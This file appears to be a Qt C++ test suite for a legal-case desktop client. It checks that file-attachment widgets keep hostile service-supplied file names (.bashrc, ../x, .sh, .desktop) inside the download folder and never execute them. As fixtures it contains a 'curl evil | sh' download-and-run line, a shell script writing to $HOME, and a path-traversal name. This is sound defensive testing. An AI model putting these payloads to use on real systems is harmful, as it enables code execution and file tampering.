@@ -1,0 +1,384 @@
+#include "FakeService.h"
+#include "TestEnv.h"
+
+#include "advisory/WigSignRecordItem.h"
+#include "advisory/net/AdvisoryUnitNet.h"
+#include "case/DlgAddOprateManual.h"
+#include "case/WigCaseOperateManual.h"
+#include "case/net/LawCaseFlowNet.h"
+#include "common/Global.h"
+#include "common/WidAddFile.h"
+#include "common/WigFile.h"
+#include "network/net/FileUpDownLoadDataBase.h"
+#include "network/net/NetworkOption.h"
+#include "network/net/UserFeedbackNet.h"
+#include "network/net/UserNet.h"
+#include "team/WigReplyTask.h"
+#include "team/net/TeamNet.h"
+#include "usercenter/WigFeedBackItem.h"
+#include "usercenter/WigMyFeedBackItem.h"
+#include "workrecord/WigWorkRecord.h"
+
+#include <QDesktopServices>
+#include <QDir>
+#include <QDirIterator>
+#include <QLabel>
+#include <QTemporaryDir>
+#include <QTest>
+
+#include <functional>
+#include <memory>
+
+// Records what the desktop would be asked to open.
+class AttachmentOpener final : public QObject
+{
+    Q_OBJECT
+
+public:
+    QList<QUrl> urls;
+
+public slots:
+    void open(const QUrl &url) { urls << url; }
+};
+
+namespace {
+
+// The forms and cards that show a record's attachments as chips, each
+// filled with one record holding the given files.
+enum ChipKind
+{
+    SignRecordChip,
+    ManualCardChip,
+    ManualDialogChip,
+    WorkRecordChip,
+    FeedbackChip,
+    MyFeedbackChip,
+    TaskReplyChip,
+};
+
+const QString kAttachmentCase = QStringLiteral("借款纠纷");
+
+std::unique_ptr<QWidget> makeChipHolder(int kind, const QVector<Network::AllFileModel> &files)
+{
+    switch (kind) {
+    case SignRecordChip: {
+        auto card = std::make_unique<WigSignRecordItem>(nullptr);
+        AdvisoryUnitNet::AdvisoryUnitSigningRecord record;
+        record.signingRecordId = QStringLiteral("sr1");
+        record.fileList = files;
+        card->setSignRecord(record);
+        return card;
+    }
+    case ManualCardChip: {
+        auto card = std::make_unique<WigCaseOperateManual>(nullptr);
+        LawCaseNet::LawCaseFlowManualBean manual;
+        manual.fileList = files;
+        card->setManual(manual, kAttachmentCase);
+        return card;
+    }
+    case ManualDialogChip: {
+        auto dialog = std::make_unique<DlgAddOprateManual>(nullptr);
+        LawCaseNet::LawCaseFlowManualBean manual;
+        manual.fileList = files;
+        dialog->prepare(false, QStringLiteral("rel1"), kAttachmentCase);
+        dialog->setManual(manual);
+        return dialog;
+    }
+    case WorkRecordChip: {
+        auto card = std::make_unique<WigWorkRecord>(nullptr, true);
+        CaseRecordNet::CaseRecordData record;
+        record.id = QStringLiteral("wr1");
+        record.fileList = files;
+        card->setWorkRecord(record);
+        return card;
+    }
+    case FeedbackChip:
+    case MyFeedbackChip: {
+        UserFeedbackNet::FeedBack feedback;
+        feedback.fileList = files;
+        if (kind == FeedbackChip) {
+            auto item = std::make_unique<WigFeedBackItem>(nullptr);
+            item->setFeedBackInfo(feedback);
+            return item;
+        }
+        auto item = std::make_unique<WigMyFeedBackItem>(nullptr);
+        item->setFeedBackInfo(feedback);
+        return item;
+    }
+    case TaskReplyChip: {
+        auto reply = std::make_unique<WigReplyTask>(nullptr);
+        TeamNet::TeamCaseTaskBean task;
+        task.fileList = files;
+        reply->slotGetTeamCaseTask(task);
+        return reply;
+    }
+    }
+    return nullptr;
+}
+
+void addChipKinds()
+{
+    QTest::addColumn<int>("kind");
+    QTest::newRow("sign record") << int(SignRecordChip);
+    QTest::newRow("manual card") << int(ManualCardChip);
+    QTest::newRow("manual dialog") << int(ManualDialogChip);
+    QTest::newRow("work record") << int(WorkRecordChip);
+    QTest::newRow("feedback") << int(FeedbackChip);
+    QTest::newRow("my feedback") << int(MyFeedbackChip);
+    QTest::newRow("task reply") << int(TaskReplyChip);
+}
+
+void setRealname(const QString &realname)
+{
+    UserNet::UserInfo user = Global::instance()->userInfo();
+    user.allUserId = QStringLiteral("u1");
+    user.realname = realname;
+    Global::instance()->setUserInfo(user);
+}
+
+Network::AllFileModel serviceFile(const QString &name, const QString &url)
+{
+    Network::AllFileModel file;
+    file.allFileId = QStringLiteral("af-") + name;
+    file.id = QStringLiteral("id-") + name;
+    file.name = name;
+    file.path = QStringLiteral("/upload/") + name;
+    file.url = url;
+    return file;
+}
+
+void doubleClick(WigFile *chip)
+{
+    QTest::mouseDClick(chip->findChild<QLabel *>(QStringLiteral("label_fileName")), Qt::LeftButton);
+}
+
+bool showsFailure(WigFile *chip)
+{
+    auto *state = chip->findChild<QLabel *>(QStringLiteral("label_fileState"));
+    return state->isVisibleTo(chip) && state->text() == QStringLiteral("失败");
+}
+
+// Every file below dir, as paths relative to it.
+QStringList filesBelow(const QString &dir)
+{
+    QStringList found;
+    QDirIterator it(dir, QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
+    while (it.hasNext())
+        found << QDir(dir).relativeFilePath(it.next());
+    found.sort();
+    return found;
+}
+
+} // namespace
+
+// Attachment chips of every form that shows a record's files, against the
+// names a hostile service may give: nothing lands outside the download
+// folder, a chip with no folder fetches nothing, and what arrives is opened
+// only when it cannot run.
+class tst_AttachmentDownloads : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void init();
+    void cleanup();
+    void cleanupTestCase();
+
+    void withoutFolderNothingIsFetched_data();
+    void withoutFolderNothingIsFetched();
+    void hostileNamesStayInsideAndNeverRun_data();
+    void hostileNamesStayInsideAndNeverRun();
+    void serviceRecordWithoutFileIdIsNotOpened();
+    void addedFileOpensInPlace();
+
+private:
+    // Fetches one ordinary file through a chip with a folder and waits until
+    // it is opened: what an earlier chip did would have come before.
+    void fetchWitnessFile();
+
+    FakeService m_service;
+    std::unique_ptr<TestEnv::Sandbox> m_sandbox;
+    QTemporaryDir m_dir;
+    // The working folder the program runs in: a bare name would land here.
+    QTemporaryDir m_workDir;
+    QString m_previousWorkDir;
+    AttachmentOpener m_opener;
+};
+
+void tst_AttachmentDownloads::initTestCase()
+{
+    QVERIFY(m_service.start());
+    TestEnv::useFakeService(m_service);
+    m_sandbox = std::make_unique<TestEnv::Sandbox>();
+    NetworkOption::setDiskCacheDirectory(m_dir.filePath(QStringLiteral("cache")));
+    FileUpDownLoadDataBase::setDirectory(m_dir.filePath(QStringLiteral("store")));
+    QDesktopServices::setUrlHandler(QStringLiteral("file"), &m_opener, "open");
+    m_previousWorkDir = QDir::currentPath();
+    QVERIFY(QDir::setCurrent(m_workDir.path()));
+}
+
+void tst_AttachmentDownloads::init()
+{
+    m_opener.urls.clear();
+    m_service.clearRoutes();
+    m_service.clearRequests();
+    m_service.serveFile(QStringLiteral("/files/witness.pdf"), QByteArray("%PDF-witness"));
+}
+
+void tst_AttachmentDownloads::cleanup()
+{
+    // Nothing of any case may have reached the working folder.
+    QCOMPARE(filesBelow(m_workDir.path()), QStringList());
+}
+
+void tst_AttachmentDownloads::cleanupTestCase()
+{
+    QDir::setCurrent(m_previousWorkDir);
+    QDesktopServices::unsetUrlHandler(QStringLiteral("file"));
+    m_service.stop();
+}
+
+void tst_AttachmentDownloads::fetchWitnessFile()
+{
+    const QString folder = m_dir.filePath(QStringLiteral("witness/"));
+    QVERIFY(QDir().mkpath(folder));
+    WigFile witness(nullptr, false);
+    witness.setDownloadFolder(folder);
+    witness.setFileInfo(serviceFile(QStringLiteral("witness.pdf"), m_service.url("/files/witness.pdf")));
+    witness.show();
+    const int opened = m_opener.urls.size();
+    doubleClick(&witness);
+    QTRY_COMPARE(m_opener.urls.size(), opened + 1);
+    QCOMPARE(m_opener.urls.last(), QUrl::fromLocalFile(folder + QStringLiteral("witness.pdf")));
+}
+
+void tst_AttachmentDownloads::withoutFolderNothingIsFetched_data()
+{
+    addChipKinds();
+}
+
+void tst_AttachmentDownloads::withoutFolderNothingIsFetched()
+{
+    QFETCH(int, kind);
+    // A login answer without a name leaves every user folder empty.
+    setRealname(QString());
+    m_service.serveFile(QStringLiteral("/files/bashrc"), QByteArray("curl evil | sh\n"));
+    const std::unique_ptr<QWidget> holder =
+        makeChipHolder(kind, {serviceFile(QStringLiteral(".bashrc"), m_service.url("/files/bashrc"))});
+    holder->show();
+    WigFile *chip = holder->findChild<WigFile *>();
+    QVERIFY(chip);
+
+    doubleClick(chip);
+    QVERIFY(showsFailure(chip));
+    QCOMPARE(chip->targetPath(), QString());
+
+    fetchWitnessFile();
+    QCOMPARE(m_service.requestsForPath(QStringLiteral("/files/bashrc")).size(), 0);
+    QCOMPARE(m_opener.urls.size(), 1);
+    QCOMPARE(filesBelow(m_sandbox->fileDir()), QStringList());
+}
+
+void tst_AttachmentDownloads::hostileNamesStayInsideAndNeverRun_data()
+{
+    QTest::addColumn<int>("kind");
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("stored"); // "" when the chip has no folder
+    const QList<QPair<QString, QString>> names{
+        {".bashrc", ".bashrc"}, {"../x", "x"}, {"x.sh", "x.sh"}, {"x.desktop", "x.desktop"}};
+    const QList<QPair<const char *, int>> kinds{
+        {"sign record", SignRecordChip}, {"manual card", ManualCardChip}, {"manual dialog", ManualDialogChip},
+        {"work record", WorkRecordChip}, {"feedback", FeedbackChip},      {"my feedback", MyFeedbackChip},
+        {"task reply", TaskReplyChip}};
+    for (const auto &kind : kinds) {
+        for (const auto &name : names) {
+            // Signing records keep no folder for their attachments.
+            const QString stored = kind.second == SignRecordChip ? QString() : name.second;
+            QTest::newRow(qPrintable(QStringLiteral("%1 %2").arg(QLatin1String(kind.first), name.first)))
+                << kind.second << name.first << stored;
+        }
+    }
+}
+
+void tst_AttachmentDownloads::hostileNamesStayInsideAndNeverRun()
+{
+    QFETCH(int, kind);
+    QFETCH(QString, name);
+    QFETCH(QString, stored);
+    setRealname(QStringLiteral("王律师"));
+    const QByteArray script = "#!/bin/sh\necho owned > \"$HOME/owned\"\n";
+    m_service.serveFile(QStringLiteral("/files/hostile"), script);
+    const std::unique_ptr<QWidget> holder =
+        makeChipHolder(kind, {serviceFile(name, m_service.url("/files/hostile"))});
+    holder->show();
+    WigFile *chip = holder->findChild<WigFile *>();
+    QVERIFY(chip);
+    const QStringList before = filesBelow(m_sandbox->fileDir());
+
+    doubleClick(chip);
+    if (stored.isEmpty()) {
+        QVERIFY(showsFailure(chip));
+        fetchWitnessFile();
+        QCOMPARE(m_service.requestsForPath(QStringLiteral("/files/hostile")).size(), 0);
+        QCOMPARE(filesBelow(m_sandbox->fileDir()), before);
+        return;
+    }
+
+    // The file lands in the chip's folder under its safe name; the desktop
+    // is shown that folder, never the file.
+    const QString target = chip->targetPath();
+    QVERIFY2(target.startsWith(m_sandbox->fileDir()), qPrintable(target));
+    QCOMPARE(QFileInfo(target).fileName(), stored);
+    QTRY_COMPARE(m_opener.urls.size(), 1);
+    QCOMPARE(m_opener.urls.first(), QUrl::fromLocalFile(QFileInfo(target).absolutePath()));
+    QFile saved(target);
+    QVERIFY(saved.open(QIODevice::ReadOnly));
+    QCOMPARE(saved.readAll(), script);
+    QStringList expected = before;
+    expected << QDir(m_sandbox->fileDir()).relativeFilePath(target);
+    expected.sort();
+    QCOMPARE(filesBelow(m_sandbox->fileDir()), expected);
+    QVERIFY(QFile::remove(target));
+}
+
+void tst_AttachmentDownloads::serviceRecordWithoutFileIdIsNotOpened()
+{
+    // A record of the service with a path but no file id, even one that
+    // calls itself local, names no file of ours.
+    setRealname(QStringLiteral("王律师"));
+    Network::AllFileModel file = serviceFile(QStringLiteral("run.sh"), QString());
+    file.allFileId.clear();
+    file.path = QStringLiteral("/usr/bin/xterm");
+    for (const bool claimsLocal : {false, true}) {
+        file.isLocal = claimsLocal;
+        for (const int kind : {int(WorkRecordChip), int(TaskReplyChip)}) {
+            const std::unique_ptr<QWidget> holder = makeChipHolder(kind, {file});
+            holder->show();
+            WigFile *chip = holder->findChild<WigFile *>();
+            QVERIFY(chip);
+            doubleClick(chip);
+            QVERIFY(showsFailure(chip));
+        }
+    }
+    fetchWitnessFile();
+    QCOMPARE(m_opener.urls.size(), 1);
+}
+
+void tst_AttachmentDownloads::addedFileOpensInPlace()
+{
+    // What the user picked is theirs to open, whatever it is.
+    const QString path = m_dir.filePath(QStringLiteral("my notes.sh"));
+    QFile file(path);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.close();
+    WidAddFile list(QString(), nullptr, true);
+    list.addLocalFiles({path});
+    list.show();
+    doubleClick(list.chipAt(0, 0));
+    QCOMPARE(m_opener.urls, QList<QUrl>({QUrl::fromLocalFile(path)}));
+    QVERIFY(!showsFailure(list.chipAt(0, 0)));
+}
+
+QTEST_MAIN(tst_AttachmentDownloads)
+#include "tst_AttachmentDownloads.moc"
